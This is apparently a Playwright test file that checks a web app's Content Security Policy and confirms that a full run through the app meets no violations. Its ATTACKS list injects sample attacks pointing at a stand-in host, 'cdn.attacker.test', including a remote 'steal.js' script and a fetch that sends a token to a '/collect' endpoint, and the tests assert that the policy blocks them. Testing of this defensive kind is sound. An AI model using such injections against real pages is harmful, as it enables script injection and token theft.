import { expect, test, type BrowserContext, type Page } from '@playwright/test'
import { back, menu, onRoute, openListedOrder, openMenu, row } from './fixtures/driver'
import { answerMapHosts } from './fixtures/mapHosts'
import { openRouteMapFromList } from './fixtures/routeMap'
import { signInAsDemoDriver } from './signIn'

interface Violation {
  directive: string
  blocked: string
}
/**
 * __pwned stays undefined unless one of the blocked pieces of code did run.
 */
type Recording = Window & { __violations: Violation[]; __pwned?: number }

/** Every policy violation of the page, recorded from its first moment, and the console's reports of them. */
async function recordViolations(context: BrowserContext, page: Page) {
  await context.addInitScript(() => {
    const w = window as unknown as Recording
    w.__violations = []
    document.addEventListener('securitypolicyviolation', (event) =>
      w.__violations.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    )
  })
  const messages: string[] = []
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) messages.push(message.text())
  })
  return {
    messages,
    // A function, because the list lives in the page and has to be fetched anew for each look;
    // that also lets expect.poll call it repeatedly.
    violations: () => page.evaluate(() => (window as unknown as Recording).__violations),
  }
}

/** The policy of the page as directive name → sources. */
async function pagePolicy(page: Page): Promise<Record<string, string[]>> {
  const content = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  // For example, "default-src 'self'; object-src 'none'" becomes default-src with ["'self'"] and
  // object-src with ["'none'"]. The quotes are part of a source, which is why the checks below
  // spell them out.
  return Object.fromEntries(content!.split(';').map((part) => part.trim().split(/\s+/)).map(([name, ...sources]) => [name, sources]))
}

test('the built page carries its policy ahead of everything it loads, and one inline script of its own, admitted by its hash', async ({ page }) => {
  await page.goto('/')
  const policy = await pagePolicy(page)
  expect(policy['default-src']).toEqual(["'self'"])
  expect(policy['object-src']).toEqual(["'none'"])
  expect(policy['worker-src']).toEqual(["'self'"])
  expect(Object.values(policy).flat()).not.toContain("'unsafe-eval'")
  expect(policy['script-src']).not.toContain("'unsafe-inline'")
  // The sandbox build's server is the page's own origin: no other host than the maps' is named.
  const hosts = Object.values(policy).flat().filter((source) => source.includes('://'))
  for (const host of hosts) expect(host).toMatch(/^https:\/\/(?:\*\.)?(?:maps\.|fonts\.)?(?:googleapis|gstatic|google|googleusercontent)\.com$/)

  const head = await page.locator('head > *').evaluateAll((elements) =>
    elements.map((element) => (element.getAttribute('http-equiv') ? 'policy' : element.tagName.toLowerCase())),
  )
  expect(head.indexOf('policy')).toBeGreaterThanOrEqual(0)
  expect(head.indexOf('policy')).toBeLessThan(Math.min(head.indexOf('script'), head.indexOf('link')))
  // The page's own first request, and nothing else inline.
  const inline = await page.locator('script:not([src])').allTextContents()
  expect(inline).toHaveLength(1)
  expect(inline[0]).toMatch(/^try\{var a=fetch\("\/data\/language\/demo\/list"/)
  const digest = await page.evaluate(async (text) => {
    const bytes = new Uint8Array(await crypto.subtle.digest('SHA-256', new TextEncoder().encode(text)))
    return btoa(String.fromCharCode(...bytes))
  }, inline[0])
  expect(policy['script-src']).toContain(`'sha256-${digest}'`)
  expect(policy['script-src'].filter((source) => source.startsWith("'sha256-"))).toHaveLength(1)
})

/**
 * Each run is sent to the page as source text by page.evaluate, so it can use only what the page
 * has, nothing from this file. The directive is the one the violation event has to name.
 */
const ATTACKS = [
  {
    name: 'a script from an outside host',
    directive: 'script-src-elem',
    run: () => {
      const script = document.createElement('script')
      script.src = 'https://cdn.attacker.test/steal.js'
      document.head.append(script)
    },
  },
  {
    name: 'an inline script',
    directive: 'script-src-elem',
    run: () => {
      const script = document.createElement('script')
      script.textContent = 'window.__pwned = 1'
      document.head.append(script)
    },
  },
  {
    name: 'code from a text',
    directive: 'script-src',
    // A timer of the page's own, since code the test runner evaluates is exempt from the policy.
    run: () => {
      // A text given to setTimeout is compiled as eval does it, so it falls under script-src and
      // not script-src-elem.
      setTimeout('window.__pwned = 1', 0)
    },
  },
  {
    name: 'a request to an outside host',
    directive: 'connect-src',
    run: () => {
      // A blocked fetch rejects; the catch keeps that from turning up as an unhandled rejection in
      // the page.
      fetch('https://cdn.attacker.test/collect?token=x').catch(() => undefined)
    },
  },
]

for (const attack of ATTACKS) {
  test(`the policy blocks ${attack.name} put into the page`, async ({ page, context }) => {
    // Were the policy to let it through, the outside host would answer and its code would run.
    await context.route('https://cdn.attacker.test/**', (request) =>
      request.fulfill({ contentType: 'text/javascript', headers: { 'Access-Control-Allow-Origin': '*' }, body: 'window.__pwned = 1' }),
    )
    const recorded = await recordViolations(context, page)
    await page.goto('/')
    await onRoute(page, 'login')
    await page.evaluate(attack.run)
    await expect.poll(recorded.violations).toEqual([expect.objectContaining({ directive: attack.directive })])
    expect(await page.evaluate(() => (window as unknown as Recording).__pwned)).toBeUndefined()
    expect(recorded.messages.length).toBeGreaterThan(0)
  })
}

test('a whole round through the app, map included, meets no policy violation', async ({ page, context }) => {
  // The maps hosts are answered with local fixtures: the library's fake, and the geocoder's
  // answer for order 1002's customer.
  await answerMapHosts(context)
  const recorded = await recordViolations(context, page)
  await signInAsDemoDriver(page)
  await expect(row(page, 1007)).toBeVisible()

  await openListedOrder(page, 1007, 'side-menu.detail')
  await back(page, 'side-menu.my-order')

  await openRouteMapFromList(page)
  await expect.poll(() => page.evaluate(() => (window as unknown as { __fakeMaps?: { drawn: number } }).__fakeMaps?.drawn ?? 0)).toBe(1)
  await back(page, 'side-menu.pickup')
  await back(page, 'side-menu.my-order')

  await openMenu(page)
  await menu(page).getByRole('button', { name: 'Settings', exact: true }).click()
  await onRoute(page, 'side-menu.setting')
  await expect(page.locator('ion-title', { hasText: 'Settings' })).toBeVisible()

  expect(await recorded.violations()).toEqual([])
  expect(recorded.messages).toEqual([])
})
